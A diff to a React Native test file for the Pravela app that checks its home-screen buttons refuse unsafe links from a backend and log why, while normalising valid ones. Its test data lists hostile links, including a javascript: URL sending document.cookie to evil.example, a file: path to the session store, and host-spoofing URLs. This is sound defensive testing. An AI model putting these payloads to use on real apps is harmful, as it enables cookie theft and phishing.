@@ -22,19 +22,24 @@ afterEach(async () => {
 
 describe('home buttons with a link the reply should not have sent', () => {
   it.each([
-    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'intent'],
-    ['file:', 'file:///data/data/app.pravela/shared_prefs/session.xml', 'file'],
-    ['content:', 'content://com.android.contacts/contacts', 'content'],
-    ['javascript:', 'javascript:fetch("https://evil.example/?t="+document.cookie)', 'javascript'],
-    ['tel:', 'tel:+5511999999999', 'tel'],
-    ["the app's own scheme", 'pravela://delete-account', 'pravela'],
-    ['plain http elsewhere', 'http://evil.example/como-comprar', 'http'],
-    ['a user part', 'https://pravela.app@evil.example/', 'https'],
-    ['a missing colon', 'https//evil.example', 'none'],
-    ['a backslash', 'https:\\\\evil.example', 'https'],
-    ['a space', 'https://evil .example/', 'https'],
-    ['no scheme', 'como comprar', 'none'],
-  ])('opens nothing for %s and logs only its scheme', async (_, link, scheme) => {
+    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'intent', 'scheme'],
+    ['file:', 'file:///data/data/app.pravela/shared_prefs/session.xml', 'file', 'scheme'],
+    ['content:', 'content://com.android.contacts/contacts', 'content', 'scheme'],
+    [
+      'javascript:',
+      'javascript:fetch("https://evil.example/?t="+document.cookie)',
+      'javascript',
+      'scheme',
+    ],
+    ['tel:', 'tel:+5511999999999', 'tel', 'scheme'],
+    ["the app's own scheme", 'pravela://delete-account', 'pravela', 'scheme'],
+    ['plain http elsewhere', 'http://evil.example/como-comprar', 'http', 'scheme'],
+    ['a user part', 'https://pravela.app@evil.example/', 'https', 'user info'],
+    ['a missing colon', 'https//evil.example', 'none', 'scheme'],
+    ['a backslash', 'https:\\\\evil.example', 'https', 'backslash'],
+    ['a space in the host', 'https://evil .example/', 'https', 'white space'],
+    ['no scheme', 'como comprar', 'none', 'scheme'],
+  ])('opens nothing for %s and logs only its scheme and why', async (_, link, scheme, reason) => {
     await backend.devPost('links', { howToBuy: link, survey: { townhouse_id: 1, link } });
     await backend.storeSession(DEMO.adult.email);
     const view = renderWithProviders(<HomeScreen />, { routeName: 'home', routes: [] });
@@ -49,8 +54,8 @@ describe('home buttons with a link the reply should not have sent', () => {
 
     expect(openURL).not.toHaveBeenCalled();
     expect(logged()).toEqual([
-      ['link not opened, scheme:', scheme],
-      ['link not opened, scheme:', scheme],
+      ['link not opened, scheme:', scheme, 'reason:', reason],
+      ['link not opened, scheme:', scheme, 'reason:', reason],
     ]);
     // The social links the app builds itself still open as they are.
     fireEvent.press(screen.getByRole('link', { name: 'Instagram' }));
@@ -61,4 +66,20 @@ describe('home buttons with a link the reply should not have sent', () => {
     ]);
     expect(screen.getByText('Jardim Norte')).toBeTruthy();
   });
+});
+
+it.each([
+  ['https://pravela.app/como-comprar ', 'https://pravela.app/como-comprar'],
+  ['https://pravela.app/x?entry=João Silva', 'https://pravela.app/x?entry=João%20Silva'],
+  ['https://pesquisa.açaí.com.br/x', 'https://pesquisa.xn--aa-4iaz.com.br/x'],
+])('opens the how-to-buy and survey link %j as %j', async (link, opened) => {
+  await backend.devPost('links', { howToBuy: link, survey: { townhouse_id: 1, link } });
+  await backend.storeSession(DEMO.adult.email);
+  const view = renderWithProviders(<HomeScreen />, { routeName: 'home', routes: [] });
+  await view.waitForMounted();
+  await waitFor(() => expect(view.contexts.mono.fechingOptions).toBe(false), { timeout: 3000 });
+
+  fireEvent.press(screen.getByRole('button', { name: 'Como Comprar' }));
+  fireEvent.press(screen.getByRole('button', { name: 'Pesquisa de satisfação' }));
+  expect(openURL.mock.calls.map(([url]) => url)).toEqual([opened, opened]);
 });
